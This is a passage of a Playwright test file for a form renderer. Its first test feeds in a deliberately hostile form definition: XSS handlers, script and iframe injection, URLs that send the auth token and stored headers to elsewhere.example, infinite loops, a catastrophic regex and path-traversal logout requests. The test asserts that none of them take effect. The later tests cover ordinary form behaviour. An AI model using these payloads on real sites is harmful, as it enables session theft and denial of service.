import type { Page } from '@playwright/test';
import type { FormComponent } from '../../server/fieldwork/records.ts';
import { expect, settled, signIn, test } from '../fixtures.ts';
import { photo } from '../media/strip.ts';
import { openForm } from './own-form.ts';

const hit = (name: string) => `window.hits = [...(window.hits ?? []), '${name}']`;
const image = (name: string) => `<img src="x:" onerror="${hit(name)}">`;
const elsewhere = 'https://elsewhere.example/?{{ form.properties.authToken }}';
/** An expression by which a hostile form could get from a field to the page's window. */
const window_ = 'instance.element.ownerDocument.defaultView';
const stored = `${window_}.localStorage.quorv_http_headers`;

const field = (key: string, more: object): FormComponent => ({
  ...{ type: 'textfield', key, label: key, input: true },
  ...more,
});

/** Lets the logic of a field show it, or hide it. */
const byLogic = (when: string, isHidden = false) => ({
  hidden: !isHidden,
  logic: [
    {
      trigger: { type: 'javascript', javascript: `result = ${when};` },
      actions: [
        { type: 'property', property: { value: 'hidden', type: 'boolean' }, state: isHidden },
      ],
    },
  ],
});

/** A list of the company's users, as its server has them. */
const companyList = (key: string): FormComponent =>
  field(key, {
    ...{ type: 'select', dataSrc: 'url', selectValues: 'data', valueProperty: 'id' },
    template: '<span>{{ item.firstname }}</span>',
    data: { url: '{{ form.properties.baseUrl }}/app/users' },
  });

const hostile = [
  field('name', { label: `Name${image('label')}`, description: image('description') }),
  field('page', { calculateValue: `${hit('script')}; value = document.cookie` }),
  field('endless', { calculateValue: 'while (true) {}' }),
  field('memory', {
    calculateValue: 'var a = []; while (true) a.push("x".repeat(1e6) + a.length)',
  }),
  field('rule', { calculateValue: { _invoke: [{ var: window_ }, 'eval', hit('rule')] } }),
  field('secret', { calculateValue: { var: stored } }),
  field('ruled', { conditional: { json: { _range: [1e9] } } }),
  field('pattern', { defaultValue: `${'a'.repeat(40)}!`, validate: { pattern: '(a+)+' } }),
  field('counter', { calculateValue: 'value = (Number(value) || 0) + 1' }),
  field('grid', {
    type: 'datagrid',
    validate: { minLength: 1e9 },
    components: [field('cell', { hideLabel: true })],
  }),
  field('failing', { customConditional: 'show = window.top.nothing;' }),
  field('endlessly', { customConditional: 'for (;;);' }),
  field('content', {
    ...{ type: 'content', refreshOnChange: true },
    html: `${image('content')}<img src="${elsewhere}"><iframe src="${elsewhere}"></iframe>
      <a href="https://elsewhere.example/?{{ ${stored} }}">{{ ${stored} }}</a>
      <iframe srcdoc="<script>parent.hits = ['frame']</script>"></iframe>
      <div class="modal" style="position: fixed; inset: 0; background: url(${elsewhere})">{{ data.name }}</div>
      <style>@import "${elsewhere}"; body { display: none }</style><svg onload="${hit('svg')}"></svg>`,
  }),
  field('html', { type: 'htmlelement', tag: 'script', content: hit('element') }),
  field('attributes', { attributes: { onfocus: hit('focus'), autofocus: 'true' } }),
  field('list', {
    type: 'select',
    dataSrc: 'url',
    validate: { select: true, onlyAvailableItems: true },
    data: {
      url: elsewhere,
      headers: [{ key: 'x-token', value: '{{ form.properties.authToken }}' }],
    },
  }),
  ...['users', 'auth/logout', 'users/../auth/logout', 'users%2F..%2Fauth/logout'].map((path) =>
    field(path.replaceAll(/\W/g, ''), {
      ...{ type: 'select', widget: 'html5', dataSrc: 'url', valueProperty: 'id' },
      ...{ selectValues: 'data', template: '<span>{{ item.emailid }}</span>' },
      data: { url: `http://fernhollow.localhost:3000/app/${path}` },
    }),
  ),
  field('choice', {
    ...{ type: 'select', widget: 'html5' },
    data: { values: [{ label: image('choice'), value: `1">${image('choice value')}` }] },
  }),
  field('items', { type: 'select', dataSrc: 'custom', data: { custom: `values = [fetch('/')]` } }),
  field('editor', { type: 'textarea', editor: 'ckeditor' }),
  field('robot', { type: 'recaptcha' }),
  field('place', {
    type: 'address',
    provider: 'google',
    providerOptions: { params: { key: 'x' } },
  }),
  field('upload', { type: 'file', storage: 'url', url: elsewhere }),
  field('logic', {
    logic: [
      {
        trigger: { type: 'javascript', javascript: 'result = true' },
        actions: [
          { type: 'property', property: { value: 'label', type: 'string' }, text: image('logic') },
          { type: 'customAction', customAction: hit('action') },
        ],
      },
    ],
  }),
  field('go', { type: 'button', action: 'custom', custom: hit('button'), label: 'Go' }),
];

test('a hostile form reaches nothing of the page, asks no other server and freezes nothing', async ({
  page,
}) => {
  const hosts = new Set<string>();
  const asked: string[] = [];
  page.on('request', (request) => {
    const { hostname, pathname } = new URL(request.url());
    hosts.add(hostname);
    asked.push(pathname);
  });
  const definition = {
    ...{ title: 'Trap', display: 'form', action: elsewhere, components: hostile },
    module: `{ options: ${hit('module')} }`,
    settings: { components: {}, sanitizeConfig: { addAttr: ['onerror'] } },
  };
  await signIn(page, 'olivia.hart');
  await openForm(page, definition, { name: image('value') });

  const name = page.getByLabel('Name');
  await expect(name).toHaveValue(image('value'));
  await expect(page.getByLabel('failing')).toBeVisible();
  await expect(page.getByLabel('endlessly')).toBeVisible();
  await page.getByLabel('attributes').focus();
  await name.fill(image('typed'));
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await expect(page.getByRole('button', { name: 'Go' })).toHaveCount(0);
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON()).toMatchObject({ data: { name: image('typed') } });

  expect(await page.evaluate(() => 'hits' in window)).toBe(false);
  expect(asked.filter((path) => path.includes('logout'))).toEqual([]);
  expect([...hosts].filter((host) => !/(^|\.)localhost$|^$/.test(host))).toEqual([]);
  await expect(page.locator('.form-host iframe, .form-host style, .form-host .modal')).toHaveCount(
    0,
  );
});

test('a long form scrolls below its title, also in a large window', async ({ page }) => {
  await page.setViewportSize({ width: 1280, height: 500 });
  await signIn(page, 'diego.ramos');
  const components = Array.from({ length: 12 }, (_, i) => field(`Field ${i + 1}`, {}));
  await openForm(page, { components });
  await page.getByLabel('Field 12').focus();
  await expect(page.getByLabel('Field 12')).toBeInViewport();
  await expect(page.locator('#formClose')).toBeInViewport();
});

test('what a company writes in its form can be read on a phone, also by night', async ({
  page,
}) => {
  const picture = `data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg"/>')}`;
  const html = `<p style="color: #c00">Stop</p><img alt="Map" width="1200" height="300" src="${picture}">
    <table style="width: 900px"><tr><td>Emergency</td><td>911</td></tr></table>`;
  const components = [
    field('rules', { type: 'content', html }),
    field('read', {
      type: 'checkbox',
      label: 'I know <a href="https://example.com">the rules</a>',
    }),
    field('way', { type: 'textarea', disabled: true, defaultValue: 'First left\nThen right' }),
  ];
  await signIn(page, 'diego.ramos');
  await openForm(page, { components });

  await expect(page.getByAltText('Map')).toBeInViewport({ ratio: 1 });
  await expect(page.getByRole('cell', { name: '911' })).toBeInViewport({ ratio: 1 });
  await expect(page.getByRole('link', { name: 'the rules' })).toHaveCSS(
    'text-decoration-line',
    'underline',
  );
  expect(await page.getByText('First left').innerText()).toBe('First left\nThen right');
  const stop = page.getByText('Stop');
  await expect(stop).toHaveCSS('color', 'rgb(204, 0, 0)');
  await page.locator('html').evaluate((root) => root.classList.add('dark'));
  await expect(stop).not.toHaveCSS('color', 'rgb(204, 0, 0)');
});

test('a tap on the mark of a hint shows the hint, and doesn’t go on to the field or the panel', async ({
  page,
}) => {
  const tooltip = 'The number on the 4" plate behind the seat, and not the one on the door';
  const truck = field('truck', { label: 'Number of the truck', tooltip });
  const panel = { type: 'panel', collapsible: true, tooltip: 'One for each truck' };
  const questions = [{ label: 'Saw', value: 'saw', tooltip: 'The one with 16"' }];
  const values = [{ label: 'Sharp', value: 'sharp' }];
  const components = [
    truck,
    field('trucks', { ...panel, components: [field('other', {})] }),
    field('tools', { type: 'survey', questions, values }),
  ];
  await signIn(page, 'diego.ramos');
  await openForm(page, { components });
  const number = page.getByLabel('Number of the truck');
  await page.locator('.form-host label [tabindex]').tap();
  await expect(number).not.toBeFocused();
  await expect(page.getByText(tooltip)).toBeInViewport({ ratio: 1 });
  await page.locator('.card-header [data-tooltip]').tap();
  await expect(page.getByText(panel.tooltip)).toBeInViewport({ ratio: 1 });
  await expect(page.getByLabel('other')).toBeVisible();
  await page.locator('td [data-tooltip]').tap();
  await expect(page.getByText(questions[0].tooltip)).toBeInViewport({ ratio: 1 });
});

test('a form sends what was entered: signatures in rows, records, the company’s list, a refund, fields in tabs, who fills it in', async ({
  page,
}) => {
  const tools = [
    { id: 1, name: 'Saw' },
    { id: 2, name: 'Rope' },
  ];
  const required = { validate: { required: true } };
  const tab = (label: string, ...components: FormComponent[]) => ({
    key: label,
    label,
    components,
  });
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('present', {
        type: 'datagrid',
        components: [field('name', {}), field('sign', { type: 'signature', ...required })],
      }),
      field('tool', {
        ...{ type: 'select', dataSrc: 'json', template: '<span>{{ item.name }}</span>' },
        data: { json: tools },
      }),
      companyList('leader'),
      field('refund', { type: 'currency' }),
      field('by', { type: 'hidden', customDefaultValue: 'value = form.properties.user_id;' }),
      {
        ...{ type: 'tabs', key: 'tabs', input: false },
        components: [tab('Site', field('street', {})), tab('Risk', field('danger', required))],
      } as unknown as FormComponent,
    ],
  });
  const send = page.getByRole('button', { name: 'Send' });

  await page.getByLabel('name').fill('Christophe');
  await page.getByLabel('tool').selectOption('Saw');
  await page.getByLabel('leader').selectOption('Nia');
  await page.getByLabel('refund').pressSequentially('-1250.5');
  await send.click();
  await expect(page.getByLabel('street')).toBeVisible(); // the signature comes first
  const pad = (await page.locator('canvas').boundingBox())!;
  await page.mouse.move(pad.x + 30, pad.y + 40);
  await page.mouse.down();
  await page.mouse.move(pad.x + 90, pad.y + 90, { steps: 5 });
  await page.mouse.up();
  await send.click();
  await page.getByLabel('danger').fill('Wasps'); // its tab has opened

  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await send.click();
  const { data } = (await sent).postDataJSON();
  const answers = { tool: tools[0], leader: 5, refund: -1250.5, danger: 'Wasps', by: 4 };
  expect(data).toMatchObject(answers);
  expect(await hasInk(page, data.present[0].sign)).toBe(true);
});

test('what follows from the last input is there when the form is sent, and what the user has put in its place stays', async ({
  page,
}) => {
  const sum = (key: string) =>
    field(key, {
      ...{ type: 'number', allowCalculateOverride: true },
      calculateValue: "value = _.sumBy(data.rows, 'trees');",
    });
  const number = (key: string) => field(key, { type: 'number', defaultValue: 5 });
  await signIn(page, 'diego.ramos');
  const definition = {
    components: [
      field('rows', {
        type: 'datagrid',
        components: [
          ...['trees', 'stumps'].map(number),
          field('species', { customConditional: 'show = row.trees > 9;' }),
        ],
      }),
      ...['total', 'agreed'].map(sum),
      field('grinding', { type: 'number', calculateValue: 'value = data.rows[0].stumps * 40;' }),
      field('reason', {
        customConditional: 'show = data.total > 9;',
        validate: { required: true },
      }),
      field('keywords', { type: 'tags' }),
    ],
  };
  await openForm(page, definition, { rows: [{ trees: 2 }], total: 2, agreed: 4, grinding: 200 });
  const [trees, send] = [page.getByLabel('trees'), page.getByRole('button', { name: 'Send' })];
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await trees.fill('12');
  await send.click();
  await expect(page.getByText('Fill this in')).toBeVisible();
  await expect(page.getByLabel('species')).toBeVisible(); // the rows are drawn anew for it
  await page.getByLabel('reason').fill('Storm');
  await trees.fill('13');
  await page.getByRole('searchbox').pressSequentially('oak');
  await expect(page.getByText('Press Enter to add')).toBeVisible();
  await send.click();
  const { data } = (await sent).postDataJSON();
  const answers = { total: 13, agreed: 4, reason: 'Storm', keywords: 'oak' };
  expect(data).toMatchObject({ rows: [{ trees: 13 }], ...answers });
  // the stumps were cleared
  expect(data.rows[0]).not.toHaveProperty('stumps');
  expect(data).not.toHaveProperty('grinding');
});

test('a price follows the corrections of its row until the user overwrites it, also when the row was saved or the form left', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  const price = { calculateValue: 'value = row.width * 10;', allowCalculateOverride: true };
  const sum = "value = _.sumBy(data.trees, 'price');";
  const definition = {
    components: [
      field('trees', {
        type: 'editgrid',
        components: [
          field('width', { type: 'number' }),
          field('price', { type: 'number', ...price }),
        ],
      }),
      field('sum', { type: 'number', calculateValue: sum }),
    ],
  };
  await openForm(page, definition, { trees: [{ width: 35, price: 350 }], sum: 350 });
  const [width, sumField] = [page.getByLabel('width'), page.getByLabel('sum')];
  const save = page.getByRole('button', { name: 'Save' });
  const correct = async (text: string) => {
    await page.getByRole('button', { name: 'Edit' }).click();
    await width.fill(text);
  };
  for (const [text, total] of Object.entries({ 53: '530', 61: '610' })) {
    await correct(text);
    await save.click();
    await expect(sumField).toHaveValue(total);
  }
  await correct('40');
  await expect(page.getByLabel('price')).toHaveValue('400');
  await page.reload();
  await width.fill('50');
  await expect(page.getByLabel('price')).toHaveValue('500');
  await page.getByLabel('price').fill('90');
  await save.click();
  await correct('60');
  await save.click();
  await expect(sumField).toHaveValue('90');
});

test('a signature keeps all its strokes, though the first one changes the form', async ({
  page,
}) => {
  await page.clock.install();
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('crew', {
        type: 'datagrid',
        components: [
          field('sign', { type: 'signature' }),
          field('role', { customConditional: 'show = !!row.sign;' }),
        ],
      }),
    ],
  });
  await page.locator('canvas').hover();
  // the form draws the pad anew in its place, so it is measured only once
  const { x: left, y: top } = (await page.locator('canvas').boundingBox())!;
  const stroke = async (x: number, whileDrawing?: () => Promise<unknown>) => {
    await page.mouse.move(left + x, top + 30);
    await page.mouse.down();
    await page.mouse.move(left + x, top + 60, { steps: 5 });
    await whileDrawing?.();
    await page.mouse.move(left + x, top + 90, { steps: 5 });
    await page.mouse.up();
  };
  await stroke(30);
  await stroke(70, () => page.clock.runFor(300)); // longer than the renderer waits with a change
  await expect(page.getByLabel('role')).toBeVisible();
  await stroke(110);
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  for (const x of [30, 70, 110])
    expect.soft(await hasInk(page, data.crew[0].sign, [x - 5, 80, 10, 10])).toBe(true);
});

test('answers that a correction hides for a moment are there again, with their photos', async ({
  page,
}) => {
  const isLarge = { customConditional: 'show = data.size && data.size > 10;' };
  const isDefect = { customConditional: "show = row.state === 'Defect';" };
  const photos = { type: 'file', storage: 'base64', image: true, multiple: true };
  const values = ['OK', 'Defect'].map((value) => ({ label: value, value }));
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('size', { type: 'number' }),
      field('photos', { ...photos, ...isLarge }),
      field('note', { defaultValue: 'None', ...isLarge }),
      field('poles', { type: 'number', defaultValue: 4, ...isLarge }),
      ...['double', 'rope'].map((key) =>
        field(key, {
          ...{ type: 'number', calculateValue: 'value = data.size * 2;', ...isLarge },
          allowCalculateOverride: true,
        }),
      ),
      field('people', { type: 'datagrid', components: [field('name', {})], ...isLarge }),
      field('gear', { type: 'editgrid', components: [field('tool', {})], ...isLarge }),
      field('items', {
        type: 'datagrid',
        components: [field('state', { type: 'radio', values }), field('wrong', isDefect)],
      }),
      field('small', { customConditional: 'show = data.size < 10;' }),
      ...[
        { key: 'light', components: [field('stake', {})], show: 'data.size < 10' },
        {
          key: 'heavy',
          components: [
            field('crane', {}),
            field('loads', { type: 'datagrid', components: [field('load', {})] }),
          ],
          show: 'data.size > 10',
        },
      ].map(({ show, ...panel }) => ({
        ...{ ...panel, type: 'panel', input: false, clearOnHide: false },
        customConditional: `show = ${show};`,
      })),
      // a panel that its logic hides, and two that are hidden until it shows them
      ...[
        { key: 'near', components: [field('cause', {})], isHidden: true, when: 'data.size > 10' },
        {
          key: 'minor',
          components: [
            field('bandage', {}),
            field('result', { type: 'number', calculateValue: 'value = data.size * 2;' }),
          ],
          isHidden: false,
          when: 'data.size < 10',
        },
        {
          key: 'grave',
          components: [field('hospital', { defaultValue: 'None' })],
          isHidden: false,
          when: 'data.size > 10',
        },
      ].map(({ isHidden, when, ...panel }) => ({
        ...{ ...panel, type: 'panel', input: false },
        ...byLogic(when, isHidden),
      })),
      // shown by its own result
      field('risk', {
        ...{ type: 'number', calculateValue: 'value = data.size * 2;' },
        ...byLogic('data.risk > 20'),
      }),
      field('lift', {
        ...{ type: 'panel', input: false, ...byLogic('data.tons > 20') },
        components: [
          field('tons', { type: 'number', calculateValue: 'value = data.size * 2;' }),
          field('rigging', {}),
        ],
      }),
    ],
  });
  const [size, name, tool, wrong, crane] = ['size', 'name', 'tool', 'wrong', 'crane'].map((label) =>
    page.getByLabel(label),
  );
  await expect(size).toBeVisible();
  await expect(name).toBeHidden(); // nobody has asked for it yet
  await size.fill('12');
  await crane.fill('40 t');
  for (const label of ['note', 'poles']) await page.getByLabel(label).fill(''); // they had default values
  await page.getByLabel('hospital').fill('St. Mary');
  await page.getByLabel('rigging').fill('Double');
  await page.getByLabel('rope').fill('70'); // in place of its calculation
  await name.fill('Nia');
  const gear = page.locator('.formio-component-gear');
  await gear.getByRole('button', { name: 'Add another' }).click();
  await tool.fill('Rope'); // the row stays open
  await page.getByLabel('Defect').check();
  await wrong.fill('Left lamp');
  const chooser = page.waitForEvent('filechooser');
  await page.getByText('browse').click();
  await (await chooser).setFiles(await photo(page, 'crack.jpg'));
  await expect(page.getByAltText('crack.jpg')).toBeVisible();

  await size.fill('1');
  for (const label of ['small', 'stake', 'cause', 'bandage'])
    await page.getByLabel(label).fill('Hidden in the end');
  await expect(name).toBeHidden();
  await page.getByLabel('OK').check();
  await expect(wrong).toBeHidden();
  await size.fill('15');
  await page.getByLabel('Defect').check();
  await expect(page.getByAltText('crack.jpg')).toBeVisible();
  await expect(wrong).toHaveValue('Left lamp');
  await expect(tool).toHaveValue('Rope');
  await expect(crane).toHaveValue('40 t');

  // a phone may end the app while they are hidden
  await page.getByLabel('OK').check();
  await size.fill('2');
  await expect(name).toBeHidden();
  await page.reload();
  await expect(size).toHaveValue('2');
  await page.getByLabel('Defect').check();
  await size.fill('15');
  await expect(page.getByAltText('crack.jpg')).toBeVisible();
  await expect(tool).toHaveValue('Rope');
  await expect(wrong).toHaveValue('Left lamp');
  for (const label of ['note', 'poles']) await expect(page.getByLabel(label)).toHaveValue('');
  await page.getByLabel('load').fill('Trunk');
  await gear.getByRole('button', { name: 'Save' }).click();

  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(data).toMatchObject({
    ...{ size: 15, photos: [{ originalName: 'crack.jpg' }], double: 30, rope: 70 },
    ...{ people: [{ name: 'Nia' }], gear: [{ tool: 'Rope' }], loads: [{ load: 'Trunk' }] },
    ...{ hospital: 'St. Mary', risk: 30, tons: 30, rigging: 'Double' },
    items: [{ state: 'Defect', wrong: 'Left lamp' }],
  });
  for (const key of ['small', 'stake', 'cause', 'bandage']) expect(data).not.toHaveProperty(key);
});

test('a question that stands in two panels is sent from the one that is shown, and a hidden panel counts for nothing', async ({
  page,
}) => {
  const required = { validate: { required: true } };
  const panel = (key: string, more: object, ...components: FormComponent[]) =>
    ({ ...{ type: 'panel', key, input: false, components }, ...more }) as FormComponent;
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('work', {}),
      ...['felling', 'pruning'].map((eq) =>
        panel(eq, { conditional: { show: true, when: 'work', eq } }, field('notes', required)),
      ),
      panel('lift', byLogic("data.work === 'felling'"), field('crane', { defaultValue: 'Own' })),
      // asks about a default value in the hidden panel
      field('driver', { ...required, conditional: { show: true, when: 'crane', eq: 'Own' } }),
    ],
  });
  const [work, notes, driver] = ['work', 'notes', 'driver'].map((label) => page.getByLabel(label));
  await work!.fill('felling');
  await notes!.fill('Oak');
  await expect(driver!).toBeVisible();
  await work!.fill('pruning');
  await expect(driver!).toBeHidden();
  await notes!.fill('Lime');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(data).toMatchObject({ work: 'pruning', notes: 'Lime' });
  expect(data).not.toHaveProperty('crane');
});

test('a total that is sent no longer counts what the last answer has hidden below it', async ({
  page,
}) => {
  const number = (key: string, more: object = {}) => field(key, { type: 'number', ...more });
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      number('total', { calculateValue: 'value = (data.size || 0) + (data.fee || 0);' }),
      number('size'),
      number('fee', { customConditional: 'show = data.size > 10;' }),
    ],
  });
  const size = page.getByLabel('size');
  await size.fill('12');
  await page.getByLabel('fee').fill('500');
  await expect(page.getByLabel('total')).toHaveValue('512');
  await size.fill('5');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(data).toMatchObject({ size: 5, total: 5 });
});

test('a form that is opened again keeps the answers that it would hide while it is empty', async ({
  page,
}) => {
  const unlessDamaged = byLogic("data.damage !== 'Fence'", true);
  const answers = { damage: 'Fence', cost: 450, owner: { name: 'Ravi' } };
  await signIn(page, 'diego.ramos');
  await openForm(
    page,
    {
      components: [
        field('damage', {}),
        field('cost', { type: 'number', defaultValue: 100, ...unlessDamaged }),
        field('owner', { type: 'container', components: [field('name', {})], ...unlessDamaged }),
      ],
    },
    answers,
  );
  await expect(page.getByLabel('damage')).toHaveValue('Fence');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON().data).toMatchObject(answers);
});

test('a second tap takes an answer back only if the form can do without it', async ({ page }) => {
  const values = [{ label: 'Yes', value: 'yes' }];
  const question = (key: string, required: boolean) =>
    field(key, { type: 'radio', values, validate: { required } });
  await signIn(page, 'diego.ramos');
  await openForm(page, { components: [question('brakes', true), question('radio', false)] });
  const answer = (name: string) => page.getByRole('radiogroup', { name }).getByLabel('Yes');
  for (const name of ['brakes', 'radio']) {
    await answer(name).click();
    await expect(answer(name)).toBeChecked();
    await answer(name).click();
  }
  await expect(answer('radio')).not.toBeChecked();
  await expect(answer('brakes')).toBeChecked();
});

test('the chosen answers of a table stay when one of its rows is deleted', async ({ page }) => {
  const values = ['OK', 'Defect'].map((value) => ({ label: value, value }));
  const components = [field('tool', {}), field('state', { type: 'radio', values })];
  const gear = [
    { tool: 'Saw', state: 'OK' },
    { tool: 'Rope', state: 'OK' },
    { tool: 'Winch', state: 'Defect' },
  ];
  await signIn(page, 'diego.ramos');
  await openForm(page, { components: [field('gear', { type: 'datagrid', components })] }, { gear });
  const bins = page.locator('.formio-component-gear [ref*="remove" i]');
  await bins.first().click();
  await expect(bins).toHaveCount(2);
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON().data.gear).toEqual(gear.slice(1));
});

test('a saved row shows what stands in its panels and columns, and how long its lists are', async ({
  page,
}) => {
  const number = (key: string) => field(key, { type: 'number' });
  const components = [
    field('kind', {}),
    field('size', { type: 'panel', input: false, components: [number('diameter')] }),
    field('sides', {
      type: 'columns',
      input: false,
      columns: [{ components: [number('height')] }],
    }),
    field('cuts', { type: 'datagrid', components: [number('length')] }),
  ];
  const cuts = [{ length: 4 }, { length: 3.5 }, { length: 3 }];
  const trees = [{ kind: 'Elm', diameter: 62.5, height: 18, cuts }];
  await signIn(page, 'diego.ramos');
  await openForm(
    page,
    { components: [field('trees', { type: 'editgrid', components })] },
    { trees },
  );
  const answers = page.getByRole('listitem').last().locator('[data-name]');
  await expect(answers).toHaveText(['Elm', '62.5', '18', '3']);
});

test('where a pattern or a mask asks for digits, those of an Arabic keyboard are taken', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('code', { validate: { pattern: '[0-9]{4}' } }),
      field('order', { inputMask: '999-999' }),
      field('note', {}),
    ],
  });
  for (const [name, typed] of [
    ['code', '١٢٣٤'],
    ['order', '١٢٣٤٥٦'],
    ['note', '٣ أشجار'],
  ])
    await page.getByLabel(name).pressSequentially(typed);
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON().data).toMatchObject({
    ...{ code: '1234', order: '123-456', note: '٣ أشجار' },
  });
});

test('a phone number is taken without its country code, whether it is typed, pasted or filled in by the phone', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  const keys = ['typed', 'pasted', 'filled'];
  await openForm(page, {
    components: keys.map((key) => field(key, { type: 'phoneNumber', inputMask: '(999) 999-9999' })),
  });
  await page.getByLabel('typed').pressSequentially('1-705-555-0117');
  await page.getByLabel('pasted').focus();
  await page.keyboard.insertText('+1 (705) 555-0117');
  await page.getByLabel('filled').fill('+17055550117');
  for (const key of keys) await expect(page.getByLabel(key)).toHaveValue('(705) 555-0117');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(keys.map((key) => data[key])).toEqual(keys.map(() => '(705) 555-0117'));
});

test('a double tap on a bin or a cross removes one row, photo or value', async ({ page }) => {
  const names = ['Diego', 'Nia', 'Lea'];
  const rows = names.map((name) => ({ name }));
  const photos = names.map((name) => ({ storage: 'base64', name, originalName: name, size: 1 }));
  const components = [field('name', {})];
  const data = { crew: rows, team: rows, photos, people: names };
  await signIn(page, 'diego.ramos');
  await openForm(
    page,
    {
      components: [
        field('crew', { type: 'datagrid', components }),
        field('team', { type: 'editgrid', components }),
        field('photos', { type: 'file', storage: 'base64', multiple: true }),
        field('people', { multiple: true }),
      ],
    },
    data,
  );
  for (const key of Object.keys(data)) {
    const bins = page.locator(`.formio-component-${key}`).locator('[ref*="remove" i], .removeRow');
    await expect(bins).toHaveCount(3);
    await bins.first().dblclick({ delay: 60 });
    await settled(page);
    await expect(bins).toHaveCount(2);
  }
});

test('the questions stay where they are when the network goes, as somebody may just tap one', async ({
  context,
  page,
}) => {
  const values = [{ label: 'Yes', value: 'yes' }];
  await signIn(page, 'diego.ramos');
  // on a small phone in the large interface the bar has the least room
  await page.setViewportSize({ width: 320, height: 640 });
  await page.evaluate(() => localStorage.setItem('quorvin_bigMode', 'true'));
  await openForm(page, { components: [field('brakes', { type: 'radio', values })] });
  const answer = page.getByLabel('Yes');
  await expect(answer).toBeVisible();
  await settled(page);
  const before = await answer.boundingBox();
  await context.setOffline(true);
  await expect(page.getByText('No internet connection')).toBeVisible();
  expect(await answer.boundingBox()).toEqual(before);
});

test('in Arabic, a saved row writes phone numbers and amounts in their own order', async ({
  page,
}) => {
  const components = [field('phone', {}), field('cost', {}), field('note', {})];
  const row = { phone: '(705) 555-0123', cost: '-40.50 $', note: 'شجرة 12' };
  await signIn(page, 'diego.ramos');
  await page.evaluate(() => (localStorage['quorvin_lang'] = 'ar'));
  const rows = field('rows', { type: 'editgrid', components });
  await openForm(page, { components: [rows] }, { rows: [row] });
  const answers = page.getByRole('listitem').last().locator('[data-name]');
  await expect(answers).toHaveText(Object.values(row));
  /** The characters of an answer, from left to right. */
  const seen = (answer: Element) => {
    const text = answer.firstChild as Text;
    const places = [...text.data].map((character, at) => {
      const range = document.createRange();
      range.setStart(text, at);
      range.setEnd(text, at + 1);
      return { character, left: range.getBoundingClientRect().left };
    });
    const isSeen = ({ character }: { character: string }) => character.trim();
    const inOrder = places.filter(isSeen).sort((one, other) => one.left - other.left);
    return inOrder.map(({ character }) => character).join('');
  };
  expect(await answers.nth(0).evaluate(seen)).toBe('(705)555-0123');
  expect(await answers.nth(1).evaluate(seen)).toBe('-40.50$');
  expect(await answers.nth(2).evaluate(seen)).toMatch(/^12/);
});

test('no row is left out; once saved, it shows its answers and can be opened again', async ({
  page,
}) => {
  const cause = { type: 'select', data: { values: [{ label: 'Wear', value: 'wear' }] } };
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('fine', { type: 'checkbox' }),
      field('defects', {
        ...{ type: 'editgrid', openWhenEmpty: true, customConditional: 'show = !data.fine;' },
        components: [field('what', {}), field('cause', cause)],
      }),
    ],
  });
  const add = page.getByRole('button', { name: 'Add another' });
  await add.click();
  await page.getByLabel('what').fill('Lamp');
  await page.getByRole('button', { name: 'Send' }).click();
  await expect(page.getByText('Save the open row first')).toBeVisible();
  await page.getByRole('button', { name: 'Save' }).click();
  await expect(page.getByRole('listitem').last()).toHaveText(/^\s*Lamp\s*$/);
  await page.getByRole('button', { name: 'Edit' }).click();
  await expect(page.getByLabel('what')).toHaveValue('Lamp');

  // nobody can save a row that a correction has hidden
  for (const name of ['Cancel', 'Delete']) await page.getByRole('button', { name }).click();
  await add.click();
  await page.getByLabel('fine').check();
  await expect(add).toBeHidden();
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON().data).not.toHaveProperty('defects');
});

test('a list that can’t be loaded says why, and keeps its value', async ({ page }) => {
  await signIn(page, 'diego.ramos');
  await page.route('**/app/users', (route) => route.abort());
  await openForm(page, { components: [companyList('leader')] }, { leader: 5 });
  await expect(page.getByText('This list needs the network')).toBeVisible();
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON()).toMatchObject({ data: { leader: 5 } });
});

test('in French, months have their names, and a comma and a point both start the decimals, by which a whole number is rounded', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  await page.evaluate(() => localStorage.setItem('quorvin_lang', 'fr'));
  const texts = ['12.5', '12,5', '1 234,56', '-0.75'];
  const fields = ['number', 'currency'].flatMap((type) =>
    texts.map((text, at) => field(type + at, { type, label: `${type} ${text}` })),
  );
  const degrees = field('degrees', { type: 'number' });
  const [trees, steps] = ['trees', 'steps'].map((name) =>
    field(name, { type: 'number', validate: { integer: true } }),
  );
  const next = field('next', { type: 'day' });
  const note = field('note', { type: 'textfield', showCharCount: true });
  await openForm(page, { components: [...fields, degrees, trees!, steps!, next, note] });
